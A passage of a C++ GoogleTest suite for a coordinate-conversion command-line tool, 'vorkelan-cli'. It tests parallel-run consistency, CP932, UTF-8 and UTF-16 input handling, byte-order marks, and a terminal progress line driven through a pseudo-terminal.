        else if (kind == 2) std::snprintf(line, sizeof line, "0,0,%d,0", i);                   // too few fields
        else std::snprintf(line, sizeof line, "%d.5,%d.25,%d,%d,-%d,%d", i * 7 % 9000 - 4500, i * 13 % 9000 - 4500,
                           i % 40, i * 11 % 9000 - 4500, i % 997, i % 30);
        plane += line;
        plane += '\n';
        std::snprintf(line, sizeof line, "%d.%03d,%d.%03d,%d\n", 34 + i % 4, i % 1000, 137 + i % 5, i * 7 % 1000, i % 50);
        geographic += kind == 1 ? "95,140,0\n" : line;
    }
    using Args = std::vector<std::string>;
    const std::pair<Args, const std::string*> runs[] = {
        {{"--stations", "jp9", "--heights", "geoid"}, &plane},
        {{"--stations", "jp9", "--report"}, &plane},
        {{"--convert", "--from", "jp9", "--raw"}, &plane},
        {{"--convert", "--to", "jp9", "--heights", "geoid"}, &geographic},
    };
    for (const auto& [mode, input] : runs) {
        SCOPED_TRACE(mode[0] + " " + mode[1]);
        std::vector<std::string> one = mode;
        one.insert(one.end(), {"--jobs", "1"});
        const CliRun reference = runCli(one, *input);
        ASSERT_EQ(reference.status, 1);
        ASSERT_GT(std::count(reference.err.begin(), reference.err.end(), '\n'), 100);
        std::vector<std::string> three = mode;
        three.insert(three.end(), {"--jobs", "3"});
        const CliRun run = runCli(three, *input);
        EXPECT_EQ(run.status, reference.status);
        EXPECT_TRUE(run.out == reference.out) << "standard output differs";
        EXPECT_TRUE(run.err == reference.err) << "standard error differs";
    }
}

// --- Input encodings ---------------------------------------------------------

// cp932.csv is cp932.utf8.csv converted by iconv: Japanese separators
// (35度39分31.04秒), a comment, half-width katakana and a character whose
// trail byte is a backslash (ソ, 83 5C). Read as CP932, by itself or when
// told, it gives exactly what its UTF-8 text gives, all in UTF-8.
TEST(CliEncoding, Cp932ReadsAsItsUtf8Text)
{
    const CliRun utf8 = runCli({kData + "cp932.utf8.csv"});
    ASSERT_EQ(utf8.status, 0);
    EXPECT_NE(utf8.out.find("\n35度39分31.04秒,139度44分43.6秒,0,"), std::string::npos) << utf8.out;
    EXPECT_NE(utf8.out.find("\n35ｿ39ｿ31.04,139ソ44ソ43.6,0,"), std::string::npos) << utf8.out;
    for (const std::vector<std::string>& args :
         {std::vector<std::string>{}, {"--input-encoding", "cp932"}, {"--input-encoding=CP932", "--jobs", "1"}}) {
        SCOPED_TRACE(args.empty() ? "auto" : args.front());
        std::vector<std::string> withFile = args;
        withFile.push_back(kData + "cp932.csv");
        const CliRun run = runCli(withFile);
        EXPECT_EQ(run.status, 0);
        EXPECT_EQ(run.err, "");
        EXPECT_EQ(run.out, utf8.out);
    }
    // Told that it is UTF-8, each record with Japanese text is refused.
    const CliRun asUtf8 = runCli({"--input-encoding", "utf-8", kData + "cp932.csv"});
    EXPECT_EQ(asUtf8.status, 1);
    EXPECT_EQ(asUtf8.err,
              "vorkelan-cli: line 3: byte \\x93 is not valid UTF-8\n"
              "vorkelan-cli: line 4: byte \\x96 is not valid UTF-8\n"
              "vorkelan-cli: line 5: byte \\xbf is not valid UTF-8\n");
    const std::string refused = ",,,,,,,,,,,,,,\n";
    EXPECT_EQ(asUtf8.out, kHeader + refused + refused + refused);
}

// Text valid in neither encoding: the first non-ASCII text decides, and a
// later sequence not valid in that encoding refuses the record it is in,
// named by its line, as an unreadable field would; the other records are
// computed and the output stays UTF-8.
TEST(CliEncoding, TextValidInNeitherEncodingRefusesItsRecord)
{
    const std::string good = "35,139,0,35.1,139,0\n";
    const std::string result = expectedLine("35,139,0,35.1,139,0", kPlain);
    const std::string refused = ",,,,,,,,,,,,,,\n";
    struct Case {
        const char* name;
        std::string input, err, out;
    };
    const Case cases[] = {
        {"UTF-8 from a comment, then CP932 and stray bytes",
         "# \xE6\x9D\xB1\xE4\xBA\xAC\n" + good + "35\x93\x78,139,0,35.1,139,0\n" + good + "\"\xFF\",139,0,35.1,139,0\n" +
             "# caf\xE9 (skipped)\n" + good,
         "vorkelan-cli: line 3: byte \\x93 is not valid UTF-8 (the encoding of the first non-ASCII text, on line 1)\n"
         "vorkelan-cli: line 5: byte \\xff is not valid UTF-8 (the encoding of the first non-ASCII text, on line 1)\n",
         kHeader + result + refused + result + refused + result},
        {"CP932 from a record, then bytes CP932 does not have",
         good + "35\x93\x78,139,0,35.1,139,0\n" + "35\x81 ,139,0,35.1,139,0\n" + "35,139\x85\x40,0,35.1,139,0\n" +
             "35,139,0,35.1,139,0\xFF\n" + good,
         "vorkelan-cli: line 3: byte \\x81 is not valid CP932 (the encoding of the first non-ASCII text, on line 2)\n"
         "vorkelan-cli: line 4: bytes \\x85\\x40 are not valid CP932 (the encoding of the first non-ASCII text, on line 2)\n"
         "vorkelan-cli: line 5: byte \\xff is not valid CP932 (the encoding of the first non-ASCII text, on line 2)\n",
         kHeader + result + expectedLine("35度,139,0,35.1,139,0", kPlain) + refused + refused + refused + result},
        {"a sequence cut off by the end of the input", "# \xE6\x9D\xB1\n" + good + "35,139,0,35.1,139,0\xE6\x9D",
         "vorkelan-cli: line 3: bytes \\xe6\\x9d are not valid UTF-8 (the encoding of the first non-ASCII text, on "
         "line 1)\n",
         kHeader + result + refused},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const CliRun run = runCli({"--jobs", "2"}, c.input);
        EXPECT_EQ(run.status, 1);
        EXPECT_EQ(run.err, c.err);
        EXPECT_EQ(run.out, c.out);
    }
}

// UTF-16 text (as Notepad's "Unicode" saves it) is neither UTF-8 nor CP932.
// Read byte by byte, its ASCII characters are digits between NUL bytes,
// which the coordinate reading takes for separators, so "35" would come out
// as 3° 5′ and every record after the first as a wrong result. Its
// byte-order mark, whose bytes neither encoding has, refuses the input as a
// whole, whatever encoding was asked for, with nothing on standard output.
TEST(CliEncoding, Utf16InputIsRefused)
{
    const std::string text = "lat1,lon1,h1,lat2,lon2,h2\n35,139,0,35.1,139,0\n";
    std::string le = "\xFF\xFE", be = "\xFE\xFF";
    for (const char c : text) {
        le += {c, '\0'};
        be += {'\0', c};
    }
    const std::string message = ": the input is UTF-16 text; save it as UTF-8 or CP932\n";
    const std::string path = tempPath("utf16.csv");
    {
        std::ofstream f(path, std::ios::binary);
        f << le;
    }
    struct Case {
        const char* name;
        std::vector<std::string> args;
        std::string input, err;
    };
    const Case cases[] = {
        {"little-endian", {}, le, "vorkelan-cli: cannot read standard input" + message},
        {"big-endian", {"--jobs", "2"}, be, "vorkelan-cli: cannot read standard input" + message},
        {"little-endian without its mark", {}, le.substr(2), "vorkelan-cli: cannot read standard input" + message},
        {"big-endian without its mark", {"--forward"}, be.substr(2), "vorkelan-cli: cannot read standard input" + message},
        {"told CP932", {"--input-encoding", "cp932", "--forward"}, le, "vorkelan-cli: cannot read standard input" + message},
        {"told UTF-8, a file", {"--input-encoding", "utf-8", path}, "", "vorkelan-cli: cannot read \"" + path + "\"" + message},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const CliRun run = runCli(c.args, c.input);
        EXPECT_EQ(run.status, 2);
        EXPECT_EQ(run.err, c.err);
        EXPECT_EQ(run.out, "");
    }
    std::remove(path.c_str());
}

// A byte-order mark on the input is not part of the first field; --bom puts
// one on the output, ahead of everything else, in every mode.
TEST(CliEncoding, ByteOrderMarks)
{
    const std::string mark = "\xEF\xBB\xBF";
    for (const char* encoding : {"auto", "utf-8"}) {
        SCOPED_TRACE(encoding);
        const CliRun run = runCli({"--input-encoding", encoding}, mark + "lat1,lon1,h1,lat2,lon2,h2\n" + "35,139,0,35.1,139,0\n");
        EXPECT_EQ(run.status, 0);
        EXPECT_EQ(run.out, kHeader + expectedLine("35,139,0,35.1,139,0", kPlain));
    }
    for (const std::vector<std::string>& mode : {std::vector<std::string>{}, {"--report"}, {"--forward", "--raw"},
                                                 {"--forward-space"}}) {
        SCOPED_TRACE(mode.empty() ? "default" : mode.front());
        std::vector<std::string> args = mode;
        const std::string input = "35,139,0,35.1,139,0\n";
        const CliRun plain = runCli(args, input);
        args.push_back("--bom");
        EXPECT_EQ(runCli(args, input).out, mark + plain.out);
        EXPECT_EQ(runCli(args, "").out, mode.size() == 1 && mode[0] == "--report" ? mark : mark + plain.out.substr(0, plain.out.find('\n') + 1));
    }
}

// --- The progress line ------------------------------------------------------

TEST(CliProgressText, Line)
{
    struct Case {
        batch::ProgressState state;
        std::size_t columns;
        const char* line;
    };
    const Case cases[] = {
        // 3 s for 450 of 1000 bytes: 550 more take 3.67 s, shown as 4.
        {{123456, 450, 1000, 3.0}, 80, "vorkelan-cli: 45%, 123,456 records, 41,152 records/s, 0:04 left"},
        {{1, 0, 1000, 0.0}, 80, "vorkelan-cli: 0%, 1 record"},
        {{999, 1, 100, 100.0}, 80, "vorkelan-cli: 1%, 999 records, 10 records/s, 2:45:00 left"},
        // The file grew while being read: never past 100 %, nothing left.
        {{5000, 2000, 1000, 2.0}, 80, "vorkelan-cli: 100%, 5,000 records, 2,500 records/s, 0:00 left"},
        // A narrow terminal: cut one short of its width so it never wraps.
        {{123456, 450, 1000, 3.0}, 30, "vorkelan-cli: 45%, 123,456 re"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.line);
        EXPECT_EQ(batch::FormatProgressLine(c.state, c.columns), c.line);
    }
}

TEST(CliProgressText, TimeLeftAndDelay)
{
    const std::pair<double, const char*> times[] = {
        {0, "0:00"},       {0.2, "0:01"},        {59.5, "1:00"},     {754, "12:34"},
        {3599.2, "1:00:00"}, {3723, "1:02:03"}, {1e12, "99:59:59"}, {std::nan(""), "0:00"},
    };
    for (const auto& [seconds, text] : times) EXPECT_EQ(batch::FormatTimeLeft(seconds), text) << seconds;

    const double fallback = batch::ProgressPolicy::kDefaultDelaySeconds;
    const std::pair<const char*, double> delays[] = {
        {nullptr, fallback}, {"", fallback},  {"0", 0},          {"2.5", 2.5},      {"-1", fallback},
        {"soon", fallback},  {"1s", fallback}, {"inf", fallback}, {"nan", fallback},
    };
    for (const auto& [text, seconds] : delays)
        EXPECT_EQ(batch::ProgressDelayFromText(text), seconds) << (text ? text : "(unset)");
}

struct TerminalRun {
    int status = -1;
    std::string out;  // standard output, when it went to a file
    std::string err;  // what standard error received (and standard output, when on the terminal too)
};

enum class Stream { File, Pipe, Terminal };

// Runs the command line on the input file at path, given as the FILE
// argument (in == Terminal stands for that here) or on standard input as the
// file itself or through a pipe. Standard error goes to a pseudo-terminal or
// a pipe; standard output to a file or that terminal. The terminal is raw, so
// the bytes arrive as written; VORKELAN_PROGRESS_DELAY is set to delay.
TerminalRun runWithStderr(Stream err, Stream out, Stream in, const std::string& path, const char* delay)
{
    int master = -1, slave = -1;
    struct winsize ws {};
    ws.ws_row = 24;
    ws.ws_col = 100;
    if (openpty(&master, &slave, nullptr, nullptr, &ws) != 0) {
        ADD_FAILURE() << "no pseudo-terminal: " << std::strerror(errno);
        return {};
    }
    struct termios raw {};
    tcgetattr(slave, &raw);
    cfmakeraw(&raw);
    tcsetattr(slave, TCSANOW, &raw);
    int errPipe[2] = {-1, -1};
    if (err == Stream::Pipe && pipe(errPipe) != 0) {
        ADD_FAILURE() << "no pipe: " << std::strerror(errno);
        return {};
    }

    std::vector<std::string> env;
    for (char** e = environ; *e; ++e)
        if (std::string_view(*e).rfind("VORKELAN_PROGRESS_DELAY=", 0) != 0) env.emplace_back(*e);
    if (delay) env.push_back(std::string("VORKELAN_PROGRESS_DELAY=") + delay);
    std::vector<char*> envp;
    for (std::string& e : env) envp.push_back(e.data());
    envp.push_back(nullptr);
    std::vector<char*> argv{const_cast<char*>(kCli.c_str())};
    if (in == Stream::Terminal) argv.push_back(const_cast<char*>(path.c_str()));
    argv.push_back(nullptr);

    const std::string outPath = tempPath("tty_out");
    const pid_t pid = fork();
    if (pid == 0) {
        if (in == Stream::File) {
            dup2(open(path.c_str(), O_RDONLY), 0);
        } else if (in == Stream::Pipe) {
            int feed[2];
            if (pipe(feed) != 0) _exit(127);
            if (fork() == 0) {
                const std::string input = readBytes(path);
                close(feed[0]);
                for (std::size_t at = 0; at < input.size();) {
                    const ssize_t n = write(feed[1], input.data() + at, input.size() - at);
                    if (n <= 0) _exit(1);
                    at += static_cast<std::size_t>(n);
                }
                _exit(0);
            }
            dup2(feed[0], 0);
            close(feed[0]);
            close(feed[1]);
        }
        const int outFd = out == Stream::Terminal ? slave : open(outPath.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
        dup2(outFd, 1);
        dup2(err == Stream::Terminal ? slave : errPipe[1], 2);
        close(master);
        execve(argv[0], argv.data(), envp.data());
        _exit(127);
    }
    close(slave);
    if (errPipe[1] >= 0) close(errPipe[1]);
    // Drained while the program runs, so a full terminal buffer never stops
    // it; a pseudo-terminal ends with EIO once the program has closed it.
    const int from = err == Stream::Terminal ? master : errPipe[0];
    TerminalRun run;
    char buf[65536];
    for (ssize_t n; (n = read(from, buf, sizeof buf)) != 0;) {
        if (n < 0 && errno == EINTR) continue;
        if (n < 0) break;
        run.err.append(buf, static_cast<std::size_t>(n));
    }
    int status = 0;
    waitpid(pid, &status, 0);
    close(master);
    if (errPipe[0] >= 0) close(errPipe[0]);
    run.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
    if (out == Stream::File) run.out = readBytes(outPath);
    std::remove(outPath.c_str());
    return run;
}

// What a terminal shows after receiving the bytes: a carriage return goes
// back to the start of the line, a line feed starts a new one, other
// characters overwrite. Trailing blanks are dropped from every line.
std::vector<std::string> screenOf(const std::string& bytes)
{
    std::vector<std::string> lines(1);
    std::size_t col = 0;
    for (char c : bytes) {
        if (c == '\r') {
            col = 0;
        } else if (c == '\n') {
            lines.emplace_back();
            col = 0;
        } else {
            std::string& line = lines.back();
            if (col < line.size()) line[col] = c;
            else line.push_back(c);
            ++col;
        }
    }
    for (std::string& line : lines) line.erase(line.find_last_not_of(' ') + 1);
    return lines;
}

const char* const kLargeInputMessage = "vorkelan-cli: line 3002: cannot read lat1 \"abc\"";

// About 2 MiB of short-line pairs with an unreadable record well inside:
// long enough to be drawn on, with a message to keep clear of it.
class CliProgress : public ::testing::Test {
protected:
    static void SetUpTestSuite()
    {
        std::ofstream f(largeInput(), std::ios::binary);
        f << "lat1,lon1,h1,lat2,lon2,h2\n";
        for (int i = 0; i < 56000; ++i) {
            if (i == 3000) f << "abc,139,0,35,139,0\n";
            f << "35." << 1000 + i % 9000 << ",139." << 2000 + i % 7000 << ",0,36." << 3000 + i % 5000 << ",140."
              << 4000 + i % 3000 << ",10\n";
        }
    }
    static void TearDownTestSuite() { std::remove(largeInput().c_str()); }
    static std::string largeInput() { return tempPath("large.csv"); }
};

TEST_F(CliProgress, DrawnOnATerminalAndWipedAtTheEnd)
{
    const CliRun plain = runCli({largeInput()});
    ASSERT_EQ(plain.status, 1);
    ASSERT_EQ(plain.err, std::string(kLargeInputMessage) + "\n");

    // The input named as FILE or redirected from the file: either has a size.
    for (const Stream in : {Stream::Terminal, Stream::File}) {
        SCOPED_TRACE(in == Stream::File ? "standard input" : "FILE");
        const TerminalRun run = runWithStderr(Stream::Terminal, Stream::File, in, largeInput(), "0");
        EXPECT_EQ(run.status, 1);
        EXPECT_TRUE(run.out == plain.out) << "standard output differs from the run without a terminal";

        // Drawn at the start of the line, again and again; the first drawing
        // comes before the message, which wipes it and has it drawn anew on
        // the next line.
        const std::regex drawing("[\r\n]vorkelan-cli: [0-9]{1,3}%, [0-9,]+ records, [0-9,]+ records/s, [0-9:]+ left");
        const auto drawings = std::distance(std::sregex_iterator(run.err.begin(), run.err.end(), drawing),
                                            std::sregex_iterator());
        EXPECT_GE(drawings, 2) << run.err;
        EXPECT_LT(run.err.find("\rvorkelan-cli: "), run.err.find(kLargeInputMessage));
        EXPECT_EQ(run.err.find('\033'), std::string::npos) << "carriage returns and blanks suffice";

        // Left on the screen: the message on a line of its own, and an empty
        // line for the prompt.
        EXPECT_EQ(screenOf(run.err), (std::vector<std::string>{kLargeInputMessage, ""})) << run.err;
        EXPECT_EQ(run.err.back(), '\r');
    }
}

TEST_F(CliProgress, NothingWhereItWouldNotHelp)
{
    // Standard error a pipe: the messages exactly as they are.
    const TerminalRun piped = runWithStderr(Stream::Pipe, Stream::File, Stream::Terminal, largeInput(), "0");
    EXPECT_EQ(piped.status, 1);
    EXPECT_EQ(piped.err, std::string(kLargeInputMessage) + "\n");

    // A short run under the default delay ends before any line is due.
    const std::string small = tempPath("small.csv");
    std::ofstream(small, std::ios::binary) << "35,139,0,35.1,139,0\nabc,139,0,35,139,0\n";
    const TerminalRun quick = runWithStderr(Stream::Terminal, Stream::File, Stream::Terminal, small, nullptr);
    EXPECT_EQ(quick.err, "vorkelan-cli: line 2: cannot read lat1 \"abc\"\n");

    std::string lines = "35,139,0,35.1,139,0\n";
    for (int i = 0; i < 10; ++i) lines += lines;  // 1024 records
    const std::string medium = tempPath("medium.csv");
    std::ofstream(medium, std::ios::binary) << lines;

    // Standard input through a pipe has no size to measure against.
    const TerminalRun fromPipe = runWithStderr(Stream::Terminal, Stream::File, Stream::Pipe, medium, "0");
    EXPECT_EQ(fromPipe.status, 0);
    EXPECT_EQ(fromPipe.err, "");
    EXPECT_EQ(std::count(fromPipe.out.begin(), fromPipe.out.end(), '\n'), 1025);

    // Results on the terminal are their own progress.
    const TerminalRun both = runWithStderr(Stream::Terminal, Stream::Terminal, Stream::Terminal, medium, "0");
    EXPECT_EQ(both.status, 0);
    EXPECT_EQ(both.err.find("records/s"), std::string::npos);
    EXPECT_EQ(std::count(both.err.begin(), both.err.end(), '\n'), 1025);

    std::remove(small.c_str());
    std::remove(medium.c_str());
}

}  // namespace
}  // namespace vorkelan
